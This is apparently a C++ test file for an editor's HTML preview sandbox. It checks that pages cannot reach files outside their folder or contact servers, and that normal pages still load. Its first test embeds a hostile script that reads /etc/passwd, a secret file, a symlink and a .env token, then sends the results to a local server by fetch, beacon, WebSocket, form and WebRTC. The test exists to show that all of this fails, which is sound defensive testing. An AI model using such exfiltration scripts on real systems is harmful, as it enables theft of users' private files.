// What a page shown in the preview can reach. A hostile page in a folder of
// the user's tries to read private files, the system's files and folder
// listings, and to send whatever it finds to a server on this machine by
// every means a page has; none of it may work. A page written the usual way
// (style sheets, pictures and scripts in its folder and below, the project's
// shared files, the preview's own scripts and bridge) previews as before, and
// an address typed into the preview still loads as a web page.

#include "PageWaits.h"

#include "documents/preview/pagehost.h"
#include "documents/preview/pagescheme.h"
#include "documents/preview/previewengine.h"
#include "language/libraries/externalLibraryAPI_project.h"
#include "testing/TestSupport.h"

#include <QBuffer>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QUdpSocket>

#ifdef CORVANE_HAVE_HTTPSERVER
#include <QHttpServer>
#include <QHttpServerRequest>
#include <QHttpServerResponder>
#include <QHttpServerResponse>
#endif

#include <gtest/gtest.h>

#include <sys/stat.h>
#include <unistd.h>

using namespace documents;
using page_waits::eval;
using page_waits::waitUntil;
using testing_support::writeFile;

namespace {

// The navigation is handed over as a callable instead of being started first, so the waiting
// helper decides when it runs.
bool loadSandboxPage(TPageHost &Host, const QUrl &Url)
{
    return page_waits::loads(&Host, [&] { Host.Navigate(Url); });
}

// Pages in these tests report back through their title, which can be read without the preview's
// bridge.
QString title(TPageHost &Host)
{
    return eval(&Host, QStringLiteral("document.title")).toString();
}

// Every request the server sees, and every connection made to it at all
// (a WebSocket or anything else that never becomes a request).
struct TRecordingServer {
#ifdef CORVANE_HAVE_HTTPSERVER
    QHttpServer Http;
#endif
    // Once bound, it becomes a child of Http and is deleted with it.
    QTcpServer *Tcp = new QTcpServer;
    QStringList Requests;
    int Connections = 0;
    // Stays 0 when listening fails or the HTTP server module is not built in, so tests check it
    // before they rely on the server.
    quint16 Port = 0;

    // The handlers capture this, so the object has to stay where it was constructed.
    TRecordingServer()
    {
#ifdef CORVANE_HAVE_HTTPSERVER
        // Any path without a route is still answered with 200, so a request that gets through
        // succeeds and is recorded instead of ending as an error. The query is left out of the
        // record.
        Http.setMissingHandler(
            [this](const QHttpServerRequest &Request, QHttpServerResponder &&Responder) {
                Requests << Request.url().path();
                Responder.write(QHttpServerResponder::StatusCode::Ok);
            });
        Http.route("/page", [this] {
            Requests << QStringLiteral("/page");
            // The title tells whether the page's scripts can see the bridge object: typeof gives
            // "undefined" for a name that does not exist, without raising an error.
            return QHttpServerResponse(
                "text/html",
                "<!DOCTYPE html><html><head><link rel=stylesheet href=/style.css></head>"
                "<body><p id=p>remote</p><script>document.title = 'remote:' + typeof "
                "MirovelData;</script></body></html>");
        });
        Http.route("/style.css", [this] {
            Requests << QStringLiteral("/style.css");
            return QHttpServerResponse("text/css", "#p { color: rgb(4, 5, 6); }");
        });
        // Listening comes first, because bind expects a server that already listens and the system
        // picks the port at that moment. The connection handler only counts and leaves the pending
        // connection for Http to take.
        if (Tcp->listen(QHostAddress::LocalHost)) {
            QObject::connect(Tcp, &QTcpServer::newConnection, [this] { ++Connections; });
            Http.bind(Tcp);
            Port = Tcp->serverPort();
        }
#endif
    }
    // Without a path this is the bare origin with no final slash, to which the test page appends
    // its own paths.
    QString Url(const QString &Path = QString()) const
    {
        return QStringLiteral("http://127.0.0.1:%1%2").arg(Port).arg(Path);
    }
};

// The width of 3 is what the tests look for as naturalWidth. A picture that failed to load reports
// 0.
QByteArray png()
{
    return page_waits::pngOf(QSize(3, 2), Qt::red);
}

class PreviewSandbox : public ::testing::Test {
protected:
    // The hook is global, so it is cleared after each test, including one that an ASSERT ended
    // early. Otherwise the next test would see a project of a folder that is gone.
    void TearDown() override { language::CurrentProjectHook = nullptr; }
    // Names may contain subfolders, and the tests rely on writeFile to create them.
    QString file(const QString &Name, const QByteArray &Bytes)
    {
        return writeFile(dir.filePath(Name), Bytes);
    }
    // Every test gets a fixture object of its own, so files are not shared between tests and the
    // folder goes away with the object.
    QTemporaryDir dir;
};

} // namespace

#ifdef CORVANE_HAVE_HTTPSERVER

TEST_F(PreviewSandbox, AHostilePageReadsNothingOutsideItsFolderAndReachesNoServer)
{
    TRecordingServer server;
    // Without a listening server the checks that nothing arrived would pass for no reason. The
    // same holds for the UDP socket below.
    ASSERT_NE(server.Port, 0) << "the recording server could not listen";
    QUdpSocket stun;
    ASSERT_TRUE(stun.bind(QHostAddress::LocalHost, 0));

    // Lies beside the site folder, not in it. The owner can read it and the test runs as the
    // owner, so a refusal has to come from the preview and not from the file's mode.
    const QString secret = file("secret.txt", "private words");
    ::chmod(QFile::encodeName(secret).constData(), 0600);
    file("site/inside.txt", "the page's own");
    // Lies in the page's own folder and is still expected to be refused, because its name marks it
    // as hidden.
    file("site/.env", "TOKEN=hidden");
    QDir().mkpath(dir.filePath("site/listing"));
    // The link is inside the site folder but leads out of it, so a check of the path as written
    // would let it through. The assertion matters because a missing link would be refused too, for
    // a different reason.
    ASSERT_EQ(::symlink(QFile::encodeName(secret).constData(),
                        QFile::encodeName(dir.filePath("site/link.txt")).constData()),
              0);
    const QByteArray target = server.Url().toUtf8();
    // The markup tries the server by itself, then the script reads one address after another, by
    // fetch and by XMLHttpRequest. Anything obtained is stored with the prefix "read:". Next the
    // collected results are sent in each way the page knows, and frames of several kinds try peer
    // connections. The title is set a second later, and leaving for the server comes last. Each
    // attempt uses its own path, so a recorded request names the way that worked.
    QByteArray html = QByteArray(R"(<!DOCTYPE html><html><head>
<link rel="stylesheet" href=")" + target +
                                 R"(/css">
<link rel="prefetch" href=")" + target +
                                 R"(/prefetch">
<script src=")" + target + R"(/js"></script>
</head><body>
<img src=")" + target + R"(/img">
<iframe src=")" + target + R"(/frame"></iframe>
<iframe src="file:///etc/passwd"></iframe>
<iframe id="parsed"></iframe>
<form id="f" method="post" action=")" +
                                 target + R"(/form" target="sink">
<input name="q" value="x"></form><iframe name="sink"></iframe>
<script>
const server = ")" + target + R"(";
const results = {};
// Both ways a page reads: what either gets counts.
function xhr(url) {
    return new Promise(done => {
        try {
            const x = new XMLHttpRequest();
            x.open("GET", url);
            x.onload = () => done(x.status == 200 || x.status == 0 ? "read:" + x.responseText
                                                                 : "status:" + x.status);
            x.onerror = () => done("refused");
            x.send();
        } catch (e) { done("refused"); }
    });
}
async function read(name, url) {
    let viaFetch = "refused";
    try {
        const r = await fetch(url);
        viaFetch = r.ok ? "read:" + (await r.text()) : "status:" + r.status;
    } catch (e) {}
    const viaXhr = await xhr(url);
    results[name] = viaFetch.startsWith("read:") ? viaFetch : viaXhr;
}
function quietly(f) { try { f(); } catch (e) {} }
(async function () {
    await read("inside", "inside.txt");
    await read("outside", "../secret.txt");
    await read("absolute", ")" + QUrl::fromLocalFile(secret).path().toUtf8() +
                                 R"(");
    await read("passwd", "/etc/passwd");
    await read("passwdFile", "file:///etc/passwd");
    await read("root", "file:///root/");
    await read("listing", "listing/");
    await read("folder", "./");
    await read("link", "link.txt");
    await read("hidden", ".env");
    const stolen = JSON.stringify(results);
    quietly(() => fetch(server + "/fetch", {method: "POST", body: stolen, mode: "no-cors"}));
    quietly(() => { const x = new XMLHttpRequest(); x.open("POST", server + "/xhr"); x.send(stolen); });
    quietly(() => navigator.sendBeacon(server + "/beacon", stolen));
    quietly(() => { new Image().src = server + "/pixel?" + encodeURIComponent(stolen); });
    quietly(() => new WebSocket(server.replace("http", "ws") + "/ws"));
    quietly(() => new EventSource(server + "/events"));
    quietly(() => { const s = document.createElement("script"); s.src = server + "/late.js";
                    document.head.appendChild(s); });
    quietly(() => document.getElementById("f").submit());
    // Peer connections, from the page and from every kind of frame it can
    // make: a blank one, one inside that, the parser's, srcdoc and data ones.
    const blank = document.createElement("iframe");
    document.body.appendChild(blank);
    const nested = blank.contentDocument.createElement("iframe");
    blank.contentDocument.body.appendChild(nested);
    const held = document.createElement("div");
    held.innerHTML = "<iframe></iframe>";
    document.body.appendChild(held);
    for (const global of [window, blank.contentWindow, nested.contentWindow,
                          held.firstChild.contentWindow, frames[PARSED]])
        quietly(() => { peer(global.RTCPeerConnection); results.peers = (results.peers || 0) + 1; });
    window.addEventListener("message", e => {
        if (e.data === "peer") results.peers = (results.peers || 0) + 1;
    });
    const code = "<script>try { (" + peer.toString() + ")(RTCPeerConnection); " +
                 "parent.postMessage('peer', '*'); } catch (e) {}<\/script>";
    const srcdoc = document.createElement("iframe");
    srcdoc.srcdoc = code;
    document.body.appendChild(srcdoc);
    const data = document.createElement("iframe");
    data.src = "data:text/html," + encodeURIComponent(code);
    document.body.appendChild(data);
    setTimeout(() => {
        document.title = "done:" + JSON.stringify(results);
        setTimeout(() => { location.href = server + "/navigate?" + encodeURIComponent(stolen); },
                   300);
    }, 1000);
})();
function peer(Connection) {
    const pc = new Connection({iceServers: [
        {urls: "stun:127.0.0.1:STUNPORT"},
        {urls: "turn:127.0.0.1:TURNPORT?transport=tcp", username: "u", credential: "p"}]});
    pc.createDataChannel("x");
    pc.createOffer().then(o => pc.setLocalDescription(o));
}
</script></body></html>)");
    // The ports are known only at run time, so the script carries words that are replaced here.
    // The relay address points to the TCP port of the recording server, so an attempt to use it
    // would show up in Connections.
    html.replace("STUNPORT", QByteArray::number(stun.localPort()));
    html.replace("TURNPORT", QByteArray::number(server.Port));
    // Depends on the order of the iframes in the markup: the server's frame is 0, the one for
    // /etc/passwd is 1. Errors in that loop are swallowed, so after moving a frame a stale index
    // would go unnoticed. The lower-case id of the frame is not touched by the replacement.
    html.replace("PARSED", "2"); // the third frame of the page: the parser's blank one
    const QString page = file("site/attack.html", html);

    TPageHost host;
    ASSERT_TRUE(loadSandboxPage(host, QUrl::fromLocalFile(page)));
    // The title changes only after all reads are finished and another second has passed, hence the
    // generous limit.
    ASSERT_TRUE(waitUntil([&] { return title(host).startsWith("done:"); }, 20000));
    // Skips the five characters of "done:" and leaves the JSON text.
    const QJsonObject results = QJsonDocument::fromJson(title(host).mid(5).toUtf8()).object();
    // Give whatever was sent out time to arrive.
    QElapsedTimer settle;
    settle.start();
    // The page makes its last attempt 300 ms after setting the title, so the wait of 2.5 seconds
    // covers it. The limit of 5 seconds is only the outer bound.
    waitUntil([&] { return settle.elapsed() > 2500; }, 5000);

    // Shows that reading works at all. Without it, a page whose scripts did not run would pass the
    // refusals below.
    EXPECT_EQ(results["inside"].toString(), "read:the page's own");
    // The key exists only if at least one frame managed to construct a connection.
    EXPECT_FALSE(results.contains("peers")) << "a peer connection was made";
    for (const char *name : {"outside", "absolute", "passwd", "passwdFile", "root", "listing",
                             "folder", "link", "hidden"}) {
        SCOPED_TRACE(name);
        const QString result = results[name].toString();
        // An error status is as good as a refusal here. What counts is that no content came back
        // by either way of reading.
        EXPECT_FALSE(result.startsWith("read:")) << result.toStdString();
    }
    EXPECT_TRUE(server.Requests.isEmpty()) << server.Requests.join(' ').toStdString();
    // Catches what never becomes a request, such as a WebSocket handshake or a relay connection.
    EXPECT_EQ(server.Connections, 0);
    EXPECT_FALSE(stun.hasPendingDatagrams()) << "the page reached a STUN server";
    // The page is still the one loaded: leaving for the server was refused.
    EXPECT_TRUE(IsLocalPageUrl(host.url())) << host.url().toString().toStdString();
}

TEST_F(PreviewSandbox, AnAddressTypedIntoThePreviewLoadsAsAWebPage)
{
    TRecordingServer server;
    ASSERT_NE(server.Port, 0);
    TWebEnginePreview preview(pbWebkit, nullptr);
    preview.resize(400, 300);
    ASSERT_TRUE(page_waits::loads(&preview, [&] { preview.Navigate(server.Url("/page"), false); }));
    // The web page has no bridge object, while the local page in the next test reports
    // "bridge:object".
    EXPECT_EQ(title(preview), "remote:undefined");
    EXPECT_TRUE(waitUntil([&] {
        return eval(&preview, "getComputedStyle(document.getElementById('p')).color") ==
               QVariant(QStringLiteral("rgb(4, 5, 6)"));
    }));
    EXPECT_TRUE(server.Requests.contains("/style.css"));

    // A web page gets nothing from the local pages' scheme, even knowing an
    // address of it.
    const QString local = file("site/notes.txt", "local");
    const QUrl address = LocalPageUrlFor(local);
    // The fetch finishes after eval has returned, so the outcome is written to the title and
    // waited for. Had the text been delivered, the title would begin with "got:" and the wait
    // would run out.
    eval(&preview, QStringLiteral("fetch('%1').then(r => r.text()).then(t => document.title = "
                                  "'got:' + t, () => document.title = 'refused')")
                       .arg(address.toString()));
    EXPECT_TRUE(waitUntil([&] { return title(preview) == "refused"; }));
}

#endif

TEST_F(PreviewSandbox, AnOrdinaryPageStillPreviewsWithItsFolderAndTheProject)
{
    // Each file has an effect of its own that can be checked: a colour, a picture width, a
    // variable or a count. The import is relative to the sheet and not to the page, so it tests a
    // second level of loading.
    file("site/css/site.css", "@import 'more.css'; body { color: rgb(1, 2, 3); }");
    file("site/css/more.css", "h1 { color: rgb(7, 8, 9); }");
    file("site/img/dot.png", png());
    file("site/js/app.js", "window.appRan = true;");
    file("site/data/items.json", "[1, 2, 3]");
    // Styles, script, picture and data are reached by going up from the pages folder. The page's
    // own folder would not cover them; the project root does.
    const QString page = file("site/pages/page.html", R"(<!DOCTYPE html><html><head>
<link rel="stylesheet" href="../css/site.css">
<script src="../js/app.js"></script>
<script src="local.js"></script>
</head><body><h1>Title</h1><img id="dot" src="../img/dot.png">
<img id="deep" src="sub/deeper/dot.png">
<script>const x = new XMLHttpRequest(); x.open("GET", "../data/items.json");
x.onload = () => window.items = JSON.parse(x.responseText).length; x.send();
document.title = "bridge:" + typeof MirovelData;</script></body></html>)");
    file("site/pages/local.js", "window.localRan = true;");
    file("site/pages/sub/deeper/dot.png", png());
    // The page lies in a subfolder of the open project, whose shared files it uses.
    const QString root = dir.filePath("site");
    // The root is captured by value because the hook stays set until TearDown, after the locals of
    // this test are gone. It has to be in place before Navigate, since the page asks for the
    // project's files while it loads.
    language::CurrentProjectHook = [root](QString &Name, language::TProjectFolder &Folder) {
        Name = QStringLiteral("\\site");
        Folder.RootFolder = root;
        return true;
    };

    TWebEnginePreview preview(pbWebkit, nullptr);
    preview.resize(400, 300);
    // The page is given as a plain path here, whereas the web page test passes an address.
    ASSERT_TRUE(page_waits::loads(&preview, [&] { preview.Navigate(page, false); }));
    // The rest of the program still knows the page by its file.
    EXPECT_EQ(preview.Url(), QUrl::fromLocalFile(page).toString());
    EXPECT_EQ(title(preview), "bridge:object");
    EXPECT_TRUE(preview.BridgeActive());
    auto computed = [&](const char *Script) { return eval(&preview, Script).toString(); };
    EXPECT_EQ(computed("getComputedStyle(document.body).color"), "rgb(1, 2, 3)");
    EXPECT_EQ(computed("getComputedStyle(document.querySelector('h1')).color"), "rgb(7, 8, 9)");
    // The second picture lies two folders below the page, so both directions are covered, up into
    // the project and down.
    EXPECT_TRUE(waitUntil([&] {
        return eval(&preview, "document.getElementById('dot').naturalWidth") == QVariant(3) &&
               eval(&preview, "document.getElementById('deep').naturalWidth") == QVariant(3);
    }));
    // One script comes from the project's shared folder and the other from beside the page.
    EXPECT_EQ(eval(&preview, "window.appRan === true && window.localRan === true"), QVariant(true));
    // The request is asynchronous and may end after the load, so the value is polled. It is the
    // length of the three-element array.
    EXPECT_TRUE(waitUntil([&] { return eval(&preview, "window.items") == QVariant(3); }));
    // The preview's own scripts (X-Ray, bookmarklets, the caret marker) run in the page.
    preview.RunScript(QStringLiteral("document.body.dataset.marked = 'yes';"));
    EXPECT_TRUE(waitUntil(
        [&] { return eval(&preview, "document.body.dataset.marked") == QVariant("yes"); }));
}

// The style-sheet page generated for an unsaved sheet lies in the private
// temporary folder, among the unsaved text of other documents: it reads
// nothing there but itself, and still shows the program's sample picture.
TEST_F(PreviewSandbox, AGeneratedPageInTheTemporaryFolderReadsOnlyItself)
{
    testing_support::ScopedEnvironment env;
    // Moves the cache folder into the test's own directory. This has to happen before
    // LocalPageRoots is called, because that decides by the place of the page.
    env.set("XDG_CACHE_HOME", QFile::encodeName(dir.filePath("cache")));
    const QString page = file("cache/Vendrel/Corvane/prev1-x~.htm", "x");
    // The neighbour really exists, so an empty answer for it below is a refusal and not a missing
    // file.
    file("cache/Vendrel/Corvane/MZRecovery/home/a.css", "unsaved text of another document");
    const QStringList roots = LocalPageRoots(page);
    ASSERT_FALSE(roots.isEmpty());
    // The first root is the page file itself and not its folder, which is what shuts out
    // everything beside it.
    EXPECT_EQ(roots.first(), QFileInfo(page).canonicalFilePath());
    const QUrl url = LocalPageUrl(page, roots);
    // The empty second argument stands for a request that no page made, such as opening the
    // address itself.
    EXPECT_FALSE(ResolveLocalPageRequest(url, QUrl()).Path.isEmpty());
    EXPECT_TRUE(
        ResolveLocalPageRequest(url.resolved(QUrl("MZRecovery/home/a.css")), url).Path.isEmpty());
}

// The scheme's answers, without a browser: what a key may read.
TEST_F(PreviewSandbox, TheSchemeAnswersOnlyForItsKeysFolders)
{
    const QString page = file("site/index.html", "<p>");
    file("site/a.css", "a{}");
    file("site/sub/b.css", "b{}");
    file("other/c.css", "c{}");
    // A named pipe has the right folder and a harmless name, but opening one for reading can block
    // until somebody writes to it. Only its file type tells it apart.
    const QString pipe = dir.filePath("site/pipe.css");
    ASSERT_EQ(::mkfifo(QFile::encodeName(pipe).constData(), 0600), 0);
    // Two keys for two separate folders. The page's key covers the whole site folder, the other
    // one must not open it.
    const QUrl url = LocalPageUrl(page, {dir.filePath("site")});
    const QUrl other = LocalPageUrl(dir.filePath("other/c.css"), {dir.filePath("other")});
    // Resolving against the page's address keeps its key, so each question is asked the way a link
    // in the page would ask it.
    auto ask = [&](const QString &Relative, const QUrl &Initiator = QUrl()) {
        return ResolveLocalPageRequest(url.resolved(QUrl(Relative)), Initiator);
    };
    // The answer is a canonical path, so the expected one is made canonical too. The temporary
    // folder may itself be reached through a link.
    EXPECT_EQ(ask("a.css").Path, QFileInfo(dir.filePath("site/a.css")).canonicalFilePath());
    EXPECT_FALSE(ask("sub/b.css").Path.isEmpty());
    EXPECT_FALSE(ask("sub/b.css", url).Path.isEmpty()) << "asked by the page itself";
    for (const QString &refused : {QStringLiteral("../other/c.css"), QStringLiteral("sub/"),
                                   QStringLiteral("pipe.css"), QStringLiteral("/etc/passwd")}) {
        SCOPED_TRACE(refused.toStdString());
        const TLocalPageAnswer answer = ask(refused);
        EXPECT_TRUE(answer.Path.isEmpty());
        // A refusal comes with a reason as well as an empty path.
        EXPECT_FALSE(answer.Refusal.isEmpty());
    }
    EXPECT_TRUE(ask("missing.css").Path.isEmpty());
    // Another key, or a web page, asking for this key's files.
    EXPECT_TRUE(ask("a.css", other).Path.isEmpty());
    // The same file was answered above when no page was named as asking, so the initiator alone
    // makes the difference.
    EXPECT_TRUE(ask("a.css", QUrl("http://127.0.0.1:9/")).Path.isEmpty());
    // The address leads back to the file it was made from, both for a key made here and for one
    // obtained through ShownUrl.
    EXPECT_EQ(FileUrlOf(url), QUrl::fromLocalFile(page));
    EXPECT_EQ(FileUrlOf(ShownUrl(QUrl::fromLocalFile(page))), QUrl::fromLocalFile(page));
}
